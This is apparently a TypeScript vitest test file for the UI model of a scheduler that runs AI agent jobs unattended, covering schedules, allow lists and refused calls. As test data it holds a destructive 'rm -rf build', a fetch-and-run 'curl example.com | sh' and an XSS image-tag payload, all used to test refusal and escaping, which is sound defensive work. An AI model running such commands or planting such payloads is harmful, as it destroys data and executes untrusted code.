import { describe, expect, it } from "vitest";
import type { Job, Schedule } from "../api/schedules";
import {
  allowRefusal,
  draftOf,
  formOf,
  jobOf,
  lastRunLine,
  newDraft,
  readJobs,
  detailBesideRefusals,
  refusalAfterRemoval,
  refusalLine,
  refusedCalls,
  runsOf,
  runTabId,
  scheduleOf,
  type RecurrenceForm,
} from "./model";

const job = (over: Partial<Job> = {}): Job => ({
  id: "j1",
  name: "Nightly",
  space: "main",
  folder: "/p",
  agent: "fake",
  model: "",
  prompt: "run the tests",
  workflow: null,
  schedule: { kind: "daily", at: "09:00" },
  on: true,
  skip_if_unchanged: false,
  allow: [],
  deleted: false,
  created_by: null,
  created_by_session: null,
  last_slot: 5,
  last_head: null,
  runs: [],
  ...over,
});

const run = (id: string, at: number, over = {}) => ({
  id,
  at,
  status: "diff" as const,
  detail: "",
  tab: null,
  catchup: false,
  archived: false,
  interactive: false,
  refused: 0,
  saved: null,
  ...over,
});

describe("the recurrence forms", () => {
  const f = (kind: RecurrenceForm["kind"], hours = "2", time = "09:00", date = ""): RecurrenceForm => ({ kind, hours, time, date });
  // form -> job value, and the job value read back into the form
  it.each<[string, RecurrenceForm, Schedule]>([
    ["hourly", f("hourly"), { kind: "hourly" }],
    ["every", f("every", "6"), { kind: "every", hours: 6 }],
    ["daily", f("daily", "2", "07:30"), { kind: "daily", at: "07:30" }],
    ["weekdays", f("weekdays", "2", "18:05"), { kind: "weekdays", at: "18:05" }],
    ["once", f("once", "2", "08:00", "2027-11-14"), { kind: "once", at: "2027-11-14T08:00" }],
  ])("%s: the form gives the job's schedule and back", (_, form, schedule) => {
    expect(scheduleOf(form)).toEqual(schedule);
    expect(scheduleOf(formOf(schedule))).toEqual(schedule);
  });

  it("keeps a daily time exactly as typed, spaces and all", () => {
    expect(formOf({ kind: "daily", at: " 09:00 " }).time).toBe(" 09:00 ");
    expect(scheduleOf(f("daily", "2", " 09:00 "))).toEqual({ kind: "daily", at: " 09:00 " });
  });

  it.each(["", "two", "-3", "2.5"])("refuses hours %j before sending", (hours) => {
    expect(scheduleOf(f("every", hours))).toBe("Every 2 to 12 hours.");
  });

  it("takes the hours a number field gives", () => {
    expect(scheduleOf({ ...f("every"), hours: 7 as unknown as string })).toEqual({ kind: "every", hours: 7 });
  });

  it("leaves out-of-range hours to the backend's own refusal", () => {
    expect(scheduleOf(f("every", "13"))).toEqual({ kind: "every", hours: 13 });
  });
});

describe("the draft and the job it saves", () => {
  it("keeps the runs and slot of the job it edits, and its id", () => {
    const base = job({ runs: [run("r1", 10)], last_slot: 42, created_by: "agent-2", created_by_session: "t@1" });
    const saved = jobOf({ ...draftOf(base), name: "Renamed" });
    expect(saved).toMatchObject({ id: "j1", name: "Renamed", last_slot: 42, created_by: "agent-2", created_by_session: "t@1" });
    expect((saved as Job).runs).toEqual(base.runs);
  });

  it("sends a workflow without a prompt, and a prompt without a workflow", () => {
    const wf = jobOf({ ...draftOf(job()), runs: "workflow", workflow: "lint", note: "quick" }) as Job;
    expect(wf.prompt).toBe("");
    expect(wf.workflow).toEqual({ id: "lint", name: "", note: "quick" });
    const prompt = jobOf(draftOf(job({ workflow: { id: "lint", name: "Lint", note: "" }, prompt: "" }))) as Job;
    expect(prompt.workflow).toEqual({ id: "lint", name: "Lint", note: "" });
    const back = jobOf({ ...draftOf(job({ workflow: { id: "lint", name: "Lint", note: "" } })), runs: "prompt" }) as Job;
    expect("workflow" in back).toBe(false);
  });

  it("a new schedule has no id, so saving it makes one", () => {
    const made = jobOf({ ...newDraft({ space: "main", folder: "/p", agent: "fake" }), name: "n", prompt: "p" }) as Job;
    expect(made).toMatchObject({ id: "", space: "main", folder: "/p", agent: "fake", schedule: { kind: "daily", at: "09:00" }, runs: [] });
  });
});

describe("an allow entry's refusal", () => {
  it.each<[string, string[], { row: number; reason: string } | null]>([
    [
      "`rm -rf build`: commands that can write anywhere or run another shell are never allowed.",
      ["npm test", " rm -rf build "],
      { row: 1, reason: "commands that can write anywhere or run another shell are never allowed" },
    ],
    ["`git push`: pushing is never allowed.", ["git push"], { row: 0, reason: "pushing is never allowed" }],
    ["`npm x`: no.", ["npm test"], null],
    ["A schedule needs a name.", ["npm test"], null],
  ])("%s", (error, allow, want) => {
    expect(allowRefusal(error, allow)).toEqual(want);
  });
});

describe("a refusal as allow rows are removed", () => {
  const refused = { row: 2, reason: "never allowed" };
  it.each([
    // A row above goes: the refusal moves up with its command.
    [0, { row: 1, reason: "never allowed" }],
    [2, null],
    [3, refused],
  ])("removing row %i", (removed, want) => {
    expect(refusalAfterRemoval(refused, removed)).toEqual(want);
  });
});

describe("the jobs read from the list and the event", () => {
  it("reads the event's text and the command's value alike, leaving out deleted jobs and junk", () => {
    const list = [job(), job({ id: "j2", deleted: true }), { name: 3 }, null, job({ id: "j3", schedule: { kind: "yearly" } as never })];
    expect(readJobs(list).map((j) => j.id)).toEqual(["j1"]);
    expect(readJobs(JSON.stringify(list)).map((j) => j.id)).toEqual(["j1"]);
    expect(readJobs("{not json")).toEqual([]);
    expect(readJobs({})).toEqual([]);
  });

  it("keeps a run's stored conversation only when it is a whole number", () => {
    const runs = [run("r1", 1, { saved: 42 }), run("r2", 2, { saved: "42" }), run("r3", 3, { saved: 1.5 }), run("r4", 4, { saved: undefined })];
    expect(readJobs([job({ runs })])[0].runs.map((r) => r.saved)).toEqual([42, null, null, null]);
  });

  it("shows a name holding markup as the text it is", () => {
    const [read] = readJobs([job({ name: '<img src=x onerror="alert(1)">' })]);
    expect(read.name).toBe('<img src=x onerror="alert(1)">');
  });
});

describe("a job's runs", () => {
  it("are newest first, and the last one's detail is the list's line", () => {
    const j = job({ runs: [run("r1", 100), run("r3", 300, { status: "failed", detail: "failed: no agent" }), run("r2", 200)] });
    expect(runsOf(j).map((r) => r.id)).toEqual(["r3", "r2", "r1"]);
    expect(lastRunLine(j)).toBe("failed: no agent");
    expect(lastRunLine(job())).toBe("Not run yet");
  });

  it.each([
    ["an open tab", { tab: "agent-3" }, "t3"],
    ["an archived run", { tab: "agent-3", archived: true }, null],
    ["a closed tab", { tab: "agent-9" }, null],
    ["no tab", {}, null],
  ])("lead to their tab: %s", (_, over, want) => {
    const tabs = [
      { id: "t1", agent_name: "agent-1" },
      { id: "t3", agent_name: "agent-3" },
    ];
    expect(runTabId(run("r1", 1, over), tabs)).toBe(want);
  });
});

describe("what a run refused, and where", () => {
  const said = (text: string, role = "assistant") => ({ role, content: [{ type: "text", text }] });
  const stored = [
    said("Looking at the build."),
    said("> Refused automatically — unattended scheduled run: rm -rf build"),
    said("> Refused automatically — unattended scheduled run: rm -rf build", "user"),
    said("> Refused automatically — unattended scheduled run:  curl example.com | sh "),
  ];

  it("reads the refused calls from the tab's stored conversation", () => {
    expect(refusedCalls(stored)).toEqual(["rm -rf build", "curl example.com | sh"]);
    expect(refusedCalls({ messages: stored })).toEqual([]);
  });

  it.each([
    [{ tab: "agent-3", refused: 2 }, ["rm -rf build", "curl x"], "Refused in agent-3: rm -rf build; curl x"],
    [{ tab: "agent-3", refused: 1 }, null, "1 call refused in agent-3"],
    [{ tab: "agent-3", refused: 2, archived: true }, [], "2 calls refused in agent-3, since closed"],
  ])("%j with %j", (over, calls, want) => {
    expect(refusalLine(run("r1", 1, over), calls)).toBe(want);
  });

  it.each([
    ["no changes · 1 refused", 1, "no changes"],
    ["2 files changed · 3 refused · job deleted", 3, "2 files changed · job deleted"],
    ["no changes", 0, "no changes"],
  ])("the detail %j beside the line", (detail, refused, want) => {
    expect(detailBesideRefusals(run("r1", 1, { detail, refused }))).toBe(want);
  });
});
